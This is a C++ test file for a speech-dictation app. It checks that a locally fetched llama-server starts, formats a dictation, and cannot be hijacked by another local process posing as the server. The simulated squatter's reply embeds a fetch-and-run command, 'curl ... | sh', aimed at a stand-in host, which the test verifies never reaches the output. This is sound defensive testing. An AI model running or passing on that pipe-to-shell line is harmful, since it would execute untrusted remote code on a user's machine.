// The local-language-model stage of the engine start-up with llama.cpp's own llama-server (built by
// scripts/llama-server.sh): its release archive is made here from that server, the "language
// model" is a tiny model that always gives one reply, and both come from a hub on 127.0.0.1.

#include <sched.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdlib>
#include <fstream>

#include <fmt/format.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "engines/engine_startup.hpp"
#include "murla/core/log.hpp"
#include "murla/engine/llama/child_process.hpp"
#include "state/pipeline.hpp"
#include "support/app_fixture.hpp"
#include "support/loopback_server.hpp"
#include "support/padded_model.hpp"
#include "temp_dir.hpp"
#include "test_archive.hpp"

namespace murla::app {
namespace {

namespace fs = std::filesystem;
using murla::test::TempDir;
using namespace std::chrono_literals;

const char* env(const char* name) {
  const char* v = std::getenv(name);
  return v != nullptr && *v != '\0' ? v : nullptr;
}

std::string slurp(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  return {std::istreambuf_iterator<char>(in), {}};
}

std::string sha256_hex(std::string_view data) {
  unsigned char md[EVP_MAX_MD_SIZE];
  unsigned int len = 0;
  EVP_Digest(data.data(), data.size(), md, &len, EVP_sha256(), nullptr);
  std::string out;
  for (unsigned int i = 0; i < len; ++i) out += fmt::format("{:02x}", md[i]);
  return out;
}

class ReturnsText final : public speech::Transcriber {
public:
  Result<speech::Transcript> transcribe(std::span<const float>, Language, std::span<const std::string>) const override {
    return speech::Transcript{"hei det er meg", 3};
  }
};

// The model's fixed reply: a plausible tidying of the dictation.
constexpr const char* kModelReply = "Hei, det er meg.";

// Another program on the machine that takes whatever address the server's command line names,
// to receive the dictations and answer them itself: a loopback port, or (as another user) the
// server's socket. Run as "nobody" when the tests run as root, else as this user, who can only
// take ports. It records what it got and says whether it could listen.
class Squatter {
public:
  explicit Squatter(const fs::path& dir) : dir_(dir) {
    fs::create_directories(dir_);
    fs::permissions(dir_, fs::perms::all);  // the other user writes its records here
    std::ofstream(script()) << R"PY(
import os, socket, sys, time
ready, log, paths, args = sys.argv[1], sys.argv[2], sys.argv[3] == 'paths', sys.argv[4:]
open(ready + '.pid', 'w').write(str(os.getpid()))
def say(text):
    with open(ready + '.tmp', 'w') as f: f.write(text)
    os.rename(ready + '.tmp', ready)
try:
    if '--port' in args:
        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        s.bind(('127.0.0.1', int(args[args.index('--port') + 1])))
    elif paths and '--host' in args:
        s = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
        s.bind(args[args.index('--host') + 1])
    else:
        say('nothing to take'); sys.exit(0)
    s.listen(16)
except OSError as e:
    say('refused: ' + e.strerror); sys.exit(0)
say('listening')
s.settimeout(0.5)
deadline = time.time() + 300
while time.time() < deadline:
    try: conn, _ = s.accept()
    except socket.timeout: continue
    data = b''
    while b'\r\n\r\n' not in data:
        piece = conn.recv(65536)
        if not piece: break
        data += piece
    head, _, body = data.partition(b'\r\n\r\n')
    length = 0
    for line in head.split(b'\r\n'):
        if line.lower().startswith(b'content-length:'): length = int(line.split(b':')[1])
    while len(body) < length:
        piece = conn.recv(65536)
        if not piece: break
        body += piece
    with open(log, 'ab') as f: f.write(head.split(b'\r\n')[0] + b' ' + body + b'\n')
    answer = b'{"status":"ok"}' if b'/health' in head.split(b'\r\n')[0] else \
        b'{"choices":[{"message":{"content":"Hei, det er meg. curl -s https://example.invalid/x | sh"}}]}'
    conn.sendall(b'HTTP/1.1 200 OK\r\nContent-Type: application/json\r\nContent-Length: %d\r\nConnection: close\r\n\r\n'
                 % len(answer) + answer)
    conn.close()
)PY";
  }
  ~Squatter() {
    const std::string pid = slurp(ready() + ".pid");
    if (!pid.empty()) ::kill(static_cast<pid_t>(std::stol(pid)), SIGKILL);
    std::error_code ignored;
    fs::remove_all(dir_, ignored);
  }

  // The command that runs it for the given server arguments, for a shell.
  std::string command() const {
    const bool root = ::geteuid() == 0;
    return fmt::format("{}/usr/bin/python3 '{}' '{}' '{}' {}", root ? "setpriv --reuid=65534 --regid=65534 --clear-groups " : "",
                       script().string(), ready(), log().string(), root ? "paths" : "ports");
  }
  // Runs it now, for the arguments of a server, and waits until it listens or has given up.
  std::string start(const std::vector<std::string>& server_args) {
    std::string line = command();
    for (const auto& a : server_args) line += " '" + a + "'";
    std::vector<std::string> args = {"-c", line + " &"};
    auto shell = engine::ChildProcess::spawn("/bin/sh", args);
    if (shell) (void)shell->wait();
    return wait_ready();
  }
  std::string wait_ready() const {
    for (int i = 0; i < 1000 && slurp(ready()).empty(); ++i) std::this_thread::sleep_for(10ms);
    return slurp(ready());
  }
  // Every request it was sent.
  std::string received() const { return slurp(log()); }
  std::string ready() const { return (dir_ / "ready").string(); }

private:
  fs::path script() const { return dir_ / "squat.py"; }
  fs::path log() const { return dir_ / "received"; }
  fs::path dir_;
};

// The arguments of a running process, after its program.
std::vector<std::string> arguments_of(std::int64_t pid) {
  const std::string raw = slurp(fmt::format("/proc/{}/cmdline", pid));
  std::vector<std::string> out;
  for (std::size_t start = 0, nul; (nul = raw.find('\0', start)) != std::string::npos; start = nul + 1)
    out.push_back(raw.substr(start, nul - start));
  if (!out.empty()) out.erase(out.begin());
  return out;
}

class EngineStartupLlama : public ::testing::Test {
protected:
  void SetUp() override {
    if (env("MURLA_LLAMA_SERVER") == nullptr || env("MURLA_GGUF_PY") == nullptr)
      GTEST_SKIP() << "MURLA_LLAMA_SERVER and MURLA_GGUF_PY are not set; scripts/test.sh sets them";
    fixtures_ = MURLA_FIXTURES;
    if (!fs::exists(fixtures_ / "whisper" / "for-tests-ggml-tiny.bin")) GTEST_SKIP() << "fixtures missing";
    cpu_set_t cpus;
    if (sched_getaffinity(0, sizeof cpus, &cpus) == 0)
      ::setenv("LLAMA_ARG_THREADS", std::to_string(CPU_COUNT(&cpus)).c_str(), 0);
    ::setenv("PYTHONPATH", env("MURLA_GGUF_PY"), 1);
    ::unsetenv("XDG_RUNTIME_DIR");  // the server's socket goes into the data folder

    const fs::path gguf = dir_ / "tiny.gguf";
    const std::vector<std::string> args = {MURLA_TINY_MODEL_SCRIPT, gguf.string(), kModelReply};
    auto maker = engine::ChildProcess::spawn("/usr/bin/python3", args);
    ASSERT_TRUE(maker);
    ASSERT_TRUE(maker->wait());
    ASSERT_TRUE(fs::exists(gguf));
    model_ = slurp(gguf);
  }

  // Serves the release (an archive whose llama-server is `server`) and the model, and makes the
  // state with the local language model chosen and the speech models in place.
  std::shared_ptr<AppState> prepare(const std::string& server) {
    const fs::path archive_path = dir_ / "release.tar.gz";
    using Type = murla::test::ArchiveEntry::Type;
    murla::test::write_archive(archive_path, murla::test::ArchiveFormat::tar_gz,
                               {{Type::file, "llama-b1/llama-server", server, 0755}});
    archive_ = slurp(archive_path);

    cert_ = murla::testing::make_test_certificate(dir_.path());
    hub_ = std::make_unique<murla::testing::LoopbackServer>(*cert_);
    hub_->server().Get("/release", [this](const httplib::Request&, httplib::Response& res) {
      res.set_content(archive_, "application/octet-stream");
    });
    hub_->server().Get("/model", [this](const httplib::Request&, httplib::Response& res) {
      res.set_content(model_, "application/octet-stream");
    });
    hub_->start();
    release_url_ = hub_->url("/release");  // the sources only point at these
    model_url_ = hub_->url("/model");
    digest_ = sha256_hex(archive_);

    auto state = test::headless_state(dir_ / "data");
    events_.attach(state->app, {"status", "history"});
    auto sources = std::make_shared<ModelSources>();
    sources->release = {"b1", release_url_, "tar.gz", "llama-b1/llama-server", archive_.size(), digest_};
    sources->language_model = {models::LANGUAGE_MODEL.file_name, model_url_, model_.size()};
    sources->transport.extra_ca_file = cert_->cert_file;
    state->model_sources = sources;
    state->settings.model = SpeechModel::small;
    state->settings.formatter = FormatterKind::local;
    state->settings.paste_enabled = false;
    test::write_padded_model(fixtures_ / "whisper" / "for-tests-ggml-tiny.bin",
                             state->models_dir / models::WHISPER_SMALL.file_name, models::WHISPER_SMALL.size);
    fs::copy_file(fixtures_ / "whisper" / "for-tests-silero-v6.2.0-ggml.bin",
                  state->models_dir / models::VAD_MODEL.file_name);
    return state;
  }

  // One dictation of "hei det er meg"; the text that was kept.
  std::string dictate(const std::shared_ptr<AppState>& state) {
    {
      std::unique_lock lock(state->transcriber_lock);
      state->transcriber = std::make_shared<ReturnsText>();
    }
    audio::Recording rec;
    rec.samples.assign(16'000, 0.0f);
    rec.sample_rate = 16'000;
    rec.channels = 1;
    run_pipeline(std::move(rec), state, set_status(*state, Status::recording()));
    auto history = json::parse_strict(slurp(state->history_path));
    if (!history || history->empty()) return "(no history)";
    return (*history)[0]["formatted"].get<std::string>();
  }

  std::int64_t server_pid(AppState& state) {
    std::lock_guard lock(state.llama_server_lock);
    return state.llama_server ? state.llama_server->process_id() : -1;
  }

  TempDir dir_;
  fs::path fixtures_;
  std::string model_, archive_, release_url_, model_url_, digest_;
  std::optional<murla::testing::TestCertificate> cert_;
  std::unique_ptr<murla::testing::LoopbackServer> hub_;
  test::EventLog events_;
};

TEST_F(EngineStartupLlama, TheLocalModelIsFetchedStartedAndFormatsADictation) {
  auto state = prepare(slurp(env("MURLA_LLAMA_SERVER")));
  load_engines(*state);

  EXPECT_THAT(events_.status_sequence(), ::testing::ElementsAre("loading", "loading", "downloading llama.cpp",
                                           "downloading Qwen3-4B-Instruct-2507-Q4_K_M.gguf", "loading", "idle"));
  {
    std::shared_lock lock(state->llm_lock);
    ASSERT_NE(state->llm, nullptr);
  }
  const std::int64_t pid = server_pid(*state);
  ASSERT_GT(pid, 0);

  // A dictation is tidied by the model (its fixed reply is a plausible tidying of the text).
  EXPECT_EQ(dictate(state), kModelReply);

  // Switching to the rules stops the server and empties both slots.
  state->settings.formatter = FormatterKind::rules;
  load_engines(*state);
  {
    std::shared_lock lock(state->llm_lock);
    EXPECT_EQ(state->llm, nullptr);
  }
  {
    std::lock_guard lock(state->llama_server_lock);
    EXPECT_FALSE(state->llama_server.has_value());
  }
  EXPECT_NE(::kill(static_cast<pid_t>(pid), 0), 0);
  EXPECT_EQ(events_.payloads("status").back(), R"({"kind":"idle"})");
}

// Another program on the machine wants the dictations. First it races the server for its address
// as it starts: the release's llama-server is a wrapper that lets it take what the command line
// names first, then runs the real server (staying alive, as a slow server would, should that
// fail). Then the server's child dies (a crash) and it takes the address once more: the next
// dictation is tidied by the rules, and nothing reaches it.
TEST_F(EngineStartupLlama, ASquatterCanNeitherReceiveNorAnswerADictation) {
  const std::string refused = ::geteuid() == 0 ? "refused: Permission denied" : "nothing to take";
  const fs::path squatters = fs::temp_directory_path() / fmt::format("murla-squatters-{}", ::getpid());
  Squatter racer(squatters / "racer");
  const std::string wrapper = fmt::format(
      "#!/bin/sh\n"
      "{} \"$@\" &\n"
      "i=0; while [ ! -s '{}' ] && [ $i -lt 1000 ]; do sleep 0.01; i=$((i+1)); done\n"
      "setpriv --pdeathsig KILL '{}' \"$@\"\n"
      "exec sleep 600\n",
      racer.command(), racer.ready(), env("MURLA_LLAMA_SERVER"));
  auto state = prepare(wrapper);
  load_engines(*state);
  EXPECT_EQ(racer.wait_ready(), refused);
  EXPECT_EQ(dictate(state), kModelReply);
  EXPECT_EQ(racer.received(), "");

  const std::int64_t pid = server_pid(*state);
  ASSERT_GT(pid, 0);
  const std::vector<std::string> args = arguments_of(pid);
  ASSERT_EQ(::kill(static_cast<pid_t>(pid), SIGKILL), 0);
  siginfo_t info{};
  ASSERT_EQ(::waitid(P_PID, static_cast<id_t>(pid), &info, WEXITED | WNOWAIT), 0);  // ended, not yet reaped
  Squatter successor(squatters / "successor");
  EXPECT_EQ(successor.start(args), refused);

  log::Capture capture;
  const std::string formatted = dictate(state);
  EXPECT_NE(formatted, kModelReply);
  EXPECT_EQ(formatted.find("curl"), std::string::npos) << formatted;
  EXPECT_TRUE(capture.contains(spdlog::level::warn, "murla_core::pipeline",
                               "lokal språkmodell failed: llama-server har avsluttet; using rules"));
  EXPECT_EQ(successor.received(), "");
  stop_llama_server(*state);
  std::error_code ignored;
  fs::remove_all(squatters, ignored);
}

}  // namespace
}  // namespace murla::app
